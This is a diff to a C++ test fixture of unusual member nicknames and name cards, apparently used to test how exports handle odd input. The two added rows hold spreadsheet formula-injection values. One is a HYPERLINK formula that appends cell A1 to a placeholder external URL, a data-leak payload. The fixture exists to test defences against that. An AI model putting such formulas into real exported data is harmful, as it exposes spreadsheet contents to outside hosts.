@@ -11,7 +11,7 @@ struct SpecialRow {
     const char* nick;
     const char* card;
 };
-constexpr std::array<SpecialRow, 9> kSpecialRows = {{
+constexpr std::array<SpecialRow, 11> kSpecialRows = {{
     {"群主 大人", "老王"},
     {"Tom Lee", ""},
     {"  前后有空格 ", " 名片 前后 "},
@@ -21,6 +21,9 @@ constexpr std::array<SpecialRow, 9> kSpecialRows = {{
     {"A&B <x> \"q\"", "<b>粗</b> & co"},
     {"管理员小李", "小李"},
     {"老会员", ""},
+    // Cards a spreadsheet would run as formulas, as members may choose them.
+    {"=1+1", "@SUM(1,2)"},
+    {"-1+1", "=HYPERLINK(\"http://example.invalid/\"&A1,\"点我\")"},
 }};
 
 constexpr std::array<const char*, 4> kTags = {"学生", "老师", "家长", "校友"};
